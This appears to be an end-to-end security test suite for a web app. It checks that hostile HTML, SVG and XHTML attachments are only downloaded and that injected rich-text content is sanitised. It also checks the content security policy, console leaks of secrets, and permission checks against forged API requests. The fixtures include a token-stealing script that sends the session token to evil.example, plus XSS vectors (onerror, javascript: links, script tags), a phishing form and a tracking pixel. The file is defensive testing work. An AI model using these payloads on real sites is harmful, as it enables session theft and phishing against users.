// Attacks on the built app in chromium against the stand-in: hostile attachments, hostile task
// content, the content security policy over the usual journeys, secrets in the console, and
// requests a signed-in user forges around the app's permission gates.
import fs from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { buildServer } from '../server/app'
import { createUser } from '../server/auth'
import type { UserRow } from '../server/module'
import { orderVisibleTo } from '../server/routes/optOrderRecord'
import { ADMIN, DIST, RESCUER, VIEWER, launchBrowser, phoneContext, signIn, top, type Journey } from './harness'

const report = (line: string) => console.log(`[security] ${line}`)

/** a script that tells, if it ever runs in the app's origin, by leaving a mark and calling out */
const STEAL = `localStorage.setItem('pwned', String(localStorage.getItem('lq-secure:token')));
fetch('http://evil.example/steal?t=' + localStorage.getItem('lq-secure:token')).catch(() => 0)`
/**
 * The keys serve as file names on disk, as test titles and as the expected download name. The SVG
 * carries the script twice, as an onload attribute and as a script element, because either can run
 * when the image is opened as a document. The attribute sits in double quotes, so a double quote
 * in the script must be escaped or it would end the attribute early. XHTML is parsed as XML, so
 * the script text must stay free of bare < and & characters.
 */
const HOSTILE_FILES: Record<string, string> = {
  'evil.html': `<!doctype html><script>${STEAL}</script><p>hello</p>`,
  'evil.svg': `<svg xmlns="http://www.w3.org/2000/svg" onload="${STEAL.replace(/"/g, '&quot;')}"><script>${STEAL}</script></svg>`,
  'evil.xhtml': `<html xmlns="http://www.w3.org/1999/xhtml"><script>${STEAL}</script></html>`,
}

/** a journey whose stand-in serves a file area with hostile attachments for order 1001 */
async function hostileJourney(): Promise<Journey> {
  // The hostile files go into a temporary copy, so server/files is not touched. path.resolve works
  // from the current directory, so the run must start at the project root, and the copied tree
  // must already contain optFeedback/1001 because writeFileSync creates no folders.
  const files = fs.mkdtempSync(path.join(os.tmpdir(), 'lq-e2e-files-'))
  fs.cpSync(path.resolve('server/files'), files, { recursive: true })
  for (const [name, body] of Object.entries(HOSTILE_FILES)) fs.writeFileSync(path.join(files, 'optFeedback', '1001', name), body)
  // Port 0 lets the system pick a free port, so addresses must be built from server.url. The
  // in-memory database gives each journey its own data, which is lost on close.
  const server = await buildServer({ port: 0, host: '127.0.0.1', dbFile: ':memory:', distDir: DIST, filesDir: files, testHooks: true, quiet: true })
  const browser = await launchBrowser()
  const context = await phoneContext(browser)
  const page = await context.newPage()
  return {
    server, browser, context, page,
    async open(route = '') {
      // Moving between two addresses that differ only after the # does not reload the document.
      // The stop at about:blank forces a full load for each route, while localStorage, which
      // belongs to the origin, keeps the session.
      if (page.url() !== 'about:blank') await page.goto('about:blank')
      await page.goto(`${server.url}/${route ? `#/${route}` : ''}`)
    },
    async close() {
      // The browser goes first so that no page is still asking the server for anything, and the
      // folder goes last because the server reads from it.
      await browser.close()
      await server.close()
      fs.rmSync(files, { recursive: true, force: true })
    },
  }
}

/** collects what must never happen in the journey: CSP violations, calls to the attacker, secrets in the console */
function watch(j: Journey) {
  const seen = { violations: [] as string[], evil: [] as string[], console: [] as string[], popups: [] as string[] }
  // Listening on the context instead of the page also catches requests made by popups. The match
  // is on the address, so neither host has to exist or answer.
  j.context.on('request', (r) => { if (r.url().includes('evil.example') || r.url().includes('tracker.example')) seen.evil.push(r.url()) })
  // The journey has already created its own page by the time this listener is attached, so only
  // tabs opened later are recorded.
  j.context.on('page', (p) => seen.popups.push(p.url()))
  j.page.on('console', (m) => seen.console.push(m.text()))
  return seen
}

/** signs in from a clean slate (a stored token would skip the login form) */
async function signInAs(j: Journey, who: typeof ADMIN): Promise<void> {
  // A new journey starts at about:blank, where reading localStorage throws, so storage is cleared
  // only when the page is already on the app's origin.
  if (j.page.url().startsWith(j.server.url)) await j.page.evaluate(() => localStorage.clear())
  await signIn(j, who)
}

/**
 * The list is filled by an init script that only one of the suites installs; elsewhere the
 * property is undefined and the result is an empty list. It belongs to the current document, so it
 * has to be read before the next navigation.
 */
async function violationsOf(p: Page): Promise<string[]> {
  return p.evaluate(() => (window as unknown as { __csp?: string[] }).__csp ?? [])
}

describe('hostile attachments', () => {
  let j: Journey
  /** attachments whose script ran in the app's origin */
  let ran = 0
  let seen: ReturnType<typeof watch>
  beforeAll(async () => {
    j = await hostileJourney()
    seen = watch(j)
    await signIn(j, ADMIN)
  })
  afterAll(async () => { await j?.close() })

  it.each(Object.keys(HOSTILE_FILES))('%s is saved as a file; its script never runs in the app', async (name) => {
    await j.open('pages/opt/files?optOrderId=1001')
    const row = top(j.page).locator('.file', { hasText: name })
    await row.waitFor()
    // The wait starts before the click, since a download that begins at once would otherwise be
    // missed. An attachment that opened in a tab instead would bring no download and end here
    // after 5 seconds.
    const download = j.page.waitForEvent('download', { timeout: 5000 })
    await row.click()
    // When no download comes, the mark is read before the error is passed on, so the closing
    // report can tell a script that ran from a click that did nothing. The script writes its mark
    // through String(), so even without a token the stored value is the text 'null', and a real
    // null means that it did not run.
    const file = await download.catch(async (e) => {
      ran += (await j.page.evaluate(() => localStorage.getItem('pwned'))) === null ? 0 : 1
      throw e
    })
    expect(file.suggestedFilename()).toBe(name)
    // the saved bytes are the attachment as it was; nothing rendered them
    expect(fs.readFileSync(await file.path()).toString()).toContain('lq-secure:token')
    expect(await j.page.evaluate(() => localStorage.getItem('pwned'))).toBeNull()
    expect(seen.evil).toEqual([])
    expect(seen.popups).toEqual([])
  })

  // The counterpart to the cases above: forcing every attachment into a download would satisfy
  // them but break the PDF, which has to open from a blob address.
  it('documents the app shows itself still open in a tab', async () => {
    await j.open('pages/opt/files?optOrderId=1001')
    const popup = j.context.waitForEvent('page')
    await top(j.page).locator('.file', { hasText: '巡检报告.pdf' }).click()
    const opened = await popup
    expect(opened.url()).toMatch(/^blob:/)
    await opened.close()
    // The context listener recorded this wanted tab too. Emptying the array in place keeps the
    // object that the listener pushes to; assigning a new one would have to go through seen as
    // well.
    seen.popups.length = 0
    // The counts come from the earlier cases of this suite, so this test has to stay after them.
    report(`hostile attachments opened: ${Object.keys(HOSTILE_FILES).length}; scripts run in the app's origin: ${ran}; calls to the attacker: ${seen.evil.length}`)
  })

  it('opening the attachment address itself gives a download in a sandbox, not a page of the app', async () => {
    // This request comes from the test process, so the headers are read as sent, with no app code
    // in between. The attachment header makes a browser save the file, and nosniff stops it from
    // guessing another type. For the policy, only the leading sandbox directive is checked, not
    // what follows it.
    const r = await fetch(`${j.server.url}/api/static/optFeedback/1001/evil.html`)
    expect(r.headers.get('content-disposition')).toBe('attachment')
    expect(r.headers.get('content-security-policy')).toMatch(/^sandbox/)
    expect(r.headers.get('x-content-type-options')).toBe('nosniff')
  })
})

describe('hostile task content', () => {
  let j: Journey
  let seen: ReturnType<typeof watch>
  beforeAll(async () => {
    j = await hostileJourney()
    seen = watch(j)
    await signIn(j, ADMIN)
  })
  afterAll(async () => { await j?.close() })

  it('keeps the formatting and drops styles, forms, outside images and scripts', async () => {
    const own = `${j.server.url}/api/static/optFeedback/1001/现场照片1.png`
    const content = [
      '<style>body, .page, section { background: rgb(255, 0, 0) !important; } .card { display: none !important }</style>',
      '<p>到达<b>现场</b>检查 <span style="color: rgb(64, 158, 255); position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999">风机</span></p>',
      '<form action="http://evil.example/phish" method="post"><input name="username" placeholder="请输入账号"><input type="password" name="password" placeholder="请输入密码"><button>登录</button></form>',
      '<img alt="pixel" src="http://tracker.example/p.gif?u=admin"><img alt="own" src="' + own + '">',
      '<img src="x" onerror="localStorage.setItem(\'pwned\', 1)"><script>localStorage.setItem("pwned", 2)</script>',
      '<link rel="stylesheet" href="http://evil.example/x.css"><iframe src="http://evil.example/"></iframe>',
      '<a href="javascript:localStorage.setItem(\'pwned\', 3)">点我</a><div class="van-overlay">x</div>',
      '<ol><li>第一步</li><li>第二步</li></ol><table><tr><td>A</td><td>B</td></tr></table>',
    ].join('')
    const row = { optTaskId: 9, itemTitle: '恶意内容', rescueContent: content }
    // The row is encoded twice, once here and once in the page, so the stored value is a JSON
    // string that itself contains JSON and takes two parses to become the object again. It has to
    // be stored before the screen opens, and it survives the reload in open().
    await j.page.evaluate((text) => localStorage.setItem('lq:task-detail-params', JSON.stringify(text)), JSON.stringify(row))
    await j.open('pages/opt/taskDetail?type=抢修任务')
    const rich = top(j.page).locator('.rich')
    // Indexes start at 0, so this waits for the second list item, close to the end of the content.
    // The count() calls below do not wait, and would find 0 of everything in a screen not yet
    // filled.
    await rich.locator('li').nth(1).waitFor()
    expect(await rich.locator('b').textContent()).toBe('现场')
    expect(await rich.locator('td').count()).toBe(2)
    // The [class] entry covers the div that borrows the widget set's overlay class. Comparing an
    // object that holds the selector makes a failure name the one that matched.
    for (const sel of ['style', 'form', 'input', 'script', 'link', 'iframe', '[class]', '[onerror]', 'a[href^="javascript"]']) {
      expect({ sel, n: await rich.locator(sel).count() }).toEqual({ sel, n: 0 })
    }
    // The outside image, alt 'pixel', is gone. The null is the image with the onerror handler: it
    // had no alt and stays as an element, while the [onerror] check above shows that its handler
    // was removed.
    expect(await rich.locator('img').evaluateAll((l) => l.map((i) => i.getAttribute('alt')))).toEqual(['own', null])
    // Computed styles show what the browser applies: the color survives from the style attribute,
    // and position falls back to static, so the span cannot cover the screen.
    const span = await rich.locator('span').evaluate((e) => ({ color: getComputedStyle(e).color, position: getComputedStyle(e).position }))
    expect(span).toEqual({ color: 'rgb(64, 158, 255)', position: 'static' })
    // the rest of the app keeps its look
    const looks = await j.page.evaluate(() => ({
      body: getComputedStyle(document.body).backgroundColor,
      cards: [...document.querySelectorAll('section.page--top .card')].map((c) => getComputedStyle(c).display),
      sheets: document.querySelectorAll('section.page--top .rich style').length,
    }))
    expect(looks.body).not.toBe('rgb(255, 0, 0)')
    // The injected sheet set display: none on .card, so two cards still shown as block prove that
    // it had no effect outside the content either.
    expect(looks.cards).toEqual(['block', 'block'])
    expect(await j.page.evaluate(() => localStorage.getItem('pwned'))).toBeNull()
    expect(seen.evil).toEqual([])
    report('hostile task content: style sheet, phishing form, tracking pixel, script, frame and javascript link all dropped; formatting kept')
  })
})

describe('the app under its content security policy', () => {
  let j: Journey
  let seen: ReturnType<typeof watch>
  beforeAll(async () => {
    j = await hostileJourney()
    seen = watch(j)
    // An init script runs in each new document before the page's own scripts, so violations during
    // the first load are caught as well. Each load starts a new empty list, which keeps the
    // violations of one route apart from those of the next.
    await j.context.addInitScript(() => {
      const list: string[] = []
      ;(window as unknown as { __csp: string[] }).__csp = list
      document.addEventListener('securitypolicyviolation', (e) => list.push(`${e.violatedDirective} ${e.blockedURI}`))
    })
  })
  afterAll(async () => { await j?.close() })

  it('sends the policy with the app page', async () => {
    const r = await fetch(`${j.server.url}/`)
    const csp = r.headers.get('content-security-policy') ?? ''
    expect(csp).toContain("script-src 'self'")
    expect(csp).toContain("frame-ancestors 'none'")
    expect(r.headers.get('x-content-type-options')).toBe('nosniff')
  })

  it.each([
    ['admin', ADMIN], ['rescuer', RESCUER], ['viewer', VIEWER],
  ])('%s walks the built screens with no violation and no secret in the console', async (_, who) => {
    // The three accounts share one journey, so the console lines of the previous one are dropped
    // before this account's token and password are searched for.
    seen.console.length = 0
    await signInAs(j, who)
    // The rescuer and the viewer walk 13 routes; the admin gets 7 more, 20 in all.
    const routes = [
      'pages/index/index', 'pages/msg/msg', 'pages/my/my', 'pages/my/pushSetting', 'pages/station/map', 'pages/station/list',
      'pages/station/pd?systemType=1&stationId=1', 'pages/station/gf?systemType=2', 'pages/station/cn?systemType=4',
      'pages/opt/task', 'pages/opt/files?optOrderId=1001', 'pages/opt/reportList?type=智能运维',
      'pages/webview/webview?src=/agreement/privacy.html&title=隐私政策',
      // live values, cameras and back-end pages: once, for the account that may open everything
      ...(who === ADMIN ? [
        'pages/station/video?stationId=1', `pages/station/player?src=${encodeURIComponent(`${j.server.url}/live/cam-1-1/index.m3u8`)}&name=cam`,
        'pages/station/mainSystem?stationId=1&systemType=1', 'pages/station/hd?systemType=13', 'pages/station/kt?systemType=12',
        'pages/station/realtimeMonitor?stationId=1&systemType=1', 'pages/opt/gdHandle?optOrderId=1001',
      ] : []),
    ]
    const violations: string[] = []
    let iconFont = ''
    for (const route of routes) {
      await j.open(route)
      await top(j.page).waitFor()
      // quiet network, or at most a few seconds of a screen that keeps streaming (live video, live values)
      await j.page.waitForLoadState('networkidle', { timeout: 3000 }).catch(() => undefined)
      // Read before the next open(), which discards the document and its list. The route in front
      // tells where a violation arose.
      violations.push(...(await violationsOf(j.page)).map((v) => `${route}: ${v}`))
      if (route === 'pages/my/my') {
        // Fonts load only when a screen uses them, so the status is taken on one chosen screen
        // after pending loads have settled. If that route left the list, iconFont would stay ''
        // and the check below would fail.
        iconFont = await j.page.evaluate(async () => {
          await document.fonts.ready
          return [...document.fonts].find((f) => f.family === 'vant-icon')?.status ?? 'missing'
        })
      }
    }
    // the icon font of the widget set names a CDN copy after its built-in one: that fallback is
    // refused and never needed (the built-in font is loaded, checked below)
    const needed = violations.filter((v) => !/font-src \S*at\.alicdn\.com\//.test(v))
    expect(needed).toEqual([])
    expect(iconFont).toBe('loaded')
    const token = await j.page.evaluate(() => localStorage.getItem('lq-secure:token'))
    // This has to come before the search: with no token, includes(null) would look for the text
    // 'null' and report lines that leak nothing.
    expect(token).toBeTruthy()
    const leaked = seen.console.filter((line) => line.includes(token!) || line.includes(who.password))
    expect(leaked).toEqual([])
    report(`${who.username}: ${routes.length} screens under the policy, ${needed.length} violations (${violations.length - needed.length} refused CDN font fallbacks), ${seen.console.length} console lines without a secret`)
  })
})

describe('requests forged around the app', () => {
  let j: Journey
  const OUTSIDER = { username: 'outsider', password: 'outsider-1' }
  beforeAll(async () => {
    j = await hostileJourney()
    // an account with no part in any work order
    createUser(j.server.db, { userName: OUTSIDER.username, nickName: '外来', roleName: '', corNamval: '', password: OUTSIDER.password, permissions: [] })
  })
  afterAll(async () => { await j?.close() })

  /** what a user gets calling the API from the app's page with their own token */
  const forge = (path: string, body: object, method = 'POST') => j.page.evaluate(async ({ path, body, method }) => {
    // The token is read in the page at call time, so the request carries whichever account signed
    // in last. Callers get the parsed body and compare its code field; the HTTP status is not
    // looked at.
    const token = localStorage.getItem('lq-secure:token')
    const r = await fetch(`/api${path}`, { method, headers: { 'content-type': 'application/json', authorization: `Bearer ${token}` }, body: JSON.stringify(body) })
    return r.json()
  }, { path, body, method })

  // The rescuer row separates the two permissions: it may add a rescue task but not update an
  // alarm, so one shared check for both calls would fail here.
  it.each([
    { name: 'outsider', who: OUTSIDER, update: false, rescue: false },
    { name: 'viewer', who: VIEWER, update: false, rescue: false },
    { name: 'rescuer', who: RESCUER, update: false, rescue: true },
    { name: 'admin', who: ADMIN, update: true, rescue: true },
  ])('$name: alarm actions allowed $update, rescue task allowed $rescue, also when called behind the app', async ({ who, update, rescue }) => {
    await signInAs(j, who)
    // The alarm is looked up anew for each account. At least one with status '0' must be left,
    // otherwise get() returns undefined and the next line throws.
    const alarm = j.server.db.prepare("SELECT evr_alarm_id FROM evr_alarm WHERE evr_status = '0' ORDER BY evr_alarm_id LIMIT 1").get() as { evr_alarm_id: number }
    const confirm = await forge('/evrAlarm/updateEvrAlarm', { evrAlarmId: alarm.evr_alarm_id, evrStatus: '2' })
    expect(confirm.code).toBe(update ? 200 : 403)
    const task = await forge('/OptRescueTask/add', { title: '伪造', stationId: 1, stationName: 'x', content: '', startTime: '2024-05-17 09:00:00', endTime: '2024-05-18 09:00:00' })
    expect(task.code).toBe(rescue ? 200 : 403)
    const admin = j.server.db.prepare("SELECT user_id, cid FROM sys_user WHERE user_name = 'admin'").get() as { user_id: number; cid: string | null }
    // The admin is left out because the row aimed at is the admin's own, so changing it would not
    // be a forged request.
    if (who !== ADMIN) {
      await forge('/system/user/changeCidAndDeviceId', { userId: admin.user_id, cid: 'forged' }, 'PUT')
      // The stored value is compared instead of the answer, so the test holds however the server
      // words its refusal. A cid of null before the call must still be null after it.
      expect((j.server.db.prepare("SELECT cid FROM sys_user WHERE user_name = 'admin'").get() as { cid: string | null }).cid).toBe(admin.cid)
      // the files of an order are answered only to those who may see the order
      const user = j.server.db.prepare('SELECT * FROM sys_user WHERE user_name = ?').get(who.username) as UserRow
      const files = await forge('/optTaskFeedback/getOptTaskFeedback', { optOrdId: '1001', offset: 1, limit: 20 })
      // The server's own visibility rule gives the expected result, so the test follows the seed
      // data. It works in both directions only because order 1001 has files: a user who may see it
      // must get more than 0.
      expect(files.total > 0).toBe(orderVisibleTo(j.server.db, user, 1001))
      // A fixed expectation for one account, since the comparison above would also pass if the
      // rule itself let everyone in.
      if (who === OUTSIDER) expect(files.total).toBe(0)
    }
  })
})
